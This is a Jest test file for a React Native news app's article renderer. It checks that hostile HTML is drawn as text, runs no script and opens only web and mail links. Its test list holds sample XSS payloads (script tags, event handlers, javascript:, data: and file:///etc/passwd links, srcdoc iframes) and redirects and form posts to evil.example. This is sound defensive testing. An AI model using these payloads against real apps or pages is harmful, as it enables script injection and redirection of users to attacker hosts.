/* eslint-disable @typescript-eslint/no-require-imports -- jest.mock factories load their modules lazily */
// Hostile article bodies: each is drawn (its plain text shows), nothing of it runs, and a tap on any of
// its links opens only web and mail addresses.
import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { Image } from 'react-native';

import { launcher } from '@/platform/launcher';
import type { FakeLauncher } from '@/platform/launcher/fake';

import { NewDetailArticle } from './ArticleBody';
import { FIRST_PART_CHARS } from './bodyParts';

jest.mock('@/platform/webview', () => {
  const { View } = require('react-native');
  const { createElement } = require('react');
  return {
    WebFrame: (props: { uri: string; kind: string }) =>
      createElement(View, { testID: `web-frame-${props.kind}`, uri: props.uri }),
  };
});

const opened = (launcher as FakeLauncher).opened;
const SAFE = 'نص آمن من المقال';
const pwned = () => (globalThis as { __pwned?: unknown }).__pwned;

beforeEach(() => {
  jest.spyOn(Image, 'getSize').mockImplementation((_uri, success) => success?.(40, 30));
  jest.spyOn(console, 'log').mockImplementation(() => {});
  opened.length = 0;
  delete (globalThis as { __pwned?: unknown }).__pwned;
});

const link = (href: string) => `<a href="${href}">رابط</a>`;
const paragraph = (i: number) => `<p>فقرة ${i} من مقال طويل جدا كتبها المحرر، وفيها ما يكفي من الكلام لسطرين.</p>`;

const HOSTILE: [string, string][] = [
  ['a script element', '<script>globalThis.__pwned = 1</script>'],
  ['handler attributes', '<p onclick="globalThis.__pwned=2" onmouseover="globalThis.__pwned=3" onfocus="x()">فقرة</p>'],
  ['a javascript: link', link('javascript:globalThis.__pwned=4')],
  ['a javascript: link with tabs and case', link(' JaVa&#9;ScRiPt:globalThis.__pwned=5')],
  ['a vbscript: link', link('vbscript:msgbox(1)')],
  ['a data: link', link('data:text/html,<script>alert(1)</script>')],
  ['a file: link', link('file:///etc/passwd')],
  ['an iframe with srcdoc', '<iframe srcdoc="<script>parent.__pwned=6</script>"></iframe>'],
  ['an iframe of a file', '<iframe src="file:///data/data/com.ranzuk.news/files/x"></iframe>'],
  ['an iframe of javascript:', '<iframe src="javascript:parent.__pwned=7"></iframe>'],
  ['an svg with onload', '<svg onload="globalThis.__pwned=8"><circle r="4" /></svg>'],
  ['a base element', '<base href="https://evil.example/">'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  [
    'a style that escapes its box',
    '<style>body{display:none} *{position:fixed;top:0}</style><div style="position:absolute;top:-9999px;width:99999px">كبير</div>',
  ],
  ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">'],
  ['a form posting away', '<form action="https://evil.example/"><input name="q"><button>أرسل</button></form>'],
  ['10,000 nested tags', `${'<span>'.repeat(10_000)}عميق${'</span>'.repeat(10_000)}`],
  ['10,000 unclosed tags', `${'<div>'.repeat(10_000)}عميق`],
  ['a 5 MB body', Array.from({ length: 45_000 }, (_, i) => paragraph(i)).join('')],
];

test.each(HOSTILE)('%s: the body is drawn, nothing runs, and no link leaves but web and mail', async (_, hostile) => {
  const html = `<p>${SAFE}</p>${hostile}`;
  const view = await render(<NewDetailArticle article={html} fontSize="18.0" />);
  expect(screen.getByText(SAFE)).toBeTruthy();
  for (const anchor of screen.queryAllByText('رابط')) await act(async () => fireEvent.press(anchor));
  expect(opened.filter((url) => !/^(https?|mailto):/i.test(url))).toEqual([]);
  expect(pwned()).toBeUndefined();
  // The first part only: the 5 MB body has not been drawn whole by now, and needs not be.
  const tree = JSON.stringify(view.toJSON()).slice(0, FIRST_PART_CHARS * 20);
  expect(tree).not.toMatch(/__pwned|<script|javascript:|vbscript:|srcdoc|onload|onclick|evil\.example/i);
  expect(screen.queryByTestId('web-frame-frame')).toBeNull();
  view.unmount();
});

test('a deep body that the renderer could not walk shows its text, cut at the limit', async () => {
  await render(
    <NewDetailArticle article={`<p>${SAFE}</p>${'<b>'.repeat(10_000)}عميق${'</b>'.repeat(10_000)}`} fontSize="18.0" />,
  );
  expect(screen.getByText('عميق')).toBeTruthy();
});

test('a long body draws its first part at once and the rest after it, in order', async () => {
  jest.useFakeTimers();
  try {
    const html = Array.from({ length: 400 }, (_, i) => paragraph(i)).join('');
    await render(<NewDetailArticle article={html} fontSize="18.0" />);
    expect(screen.getByText(/فقرة 0 /)).toBeTruthy();
    expect(screen.queryByText(/فقرة 399 /)).toBeNull();
    // Each part is drawn on a turn of its own, after the one before it.
    for (let i = 0; i < 100 && !screen.queryByText(/فقرة 399 /); i += 1) {
      await act(async () => jest.runOnlyPendingTimers());
    }
    expect(screen.getByText(/فقرة 399 /)).toBeTruthy();
  } finally {
    jest.useRealTimers();
  }
});
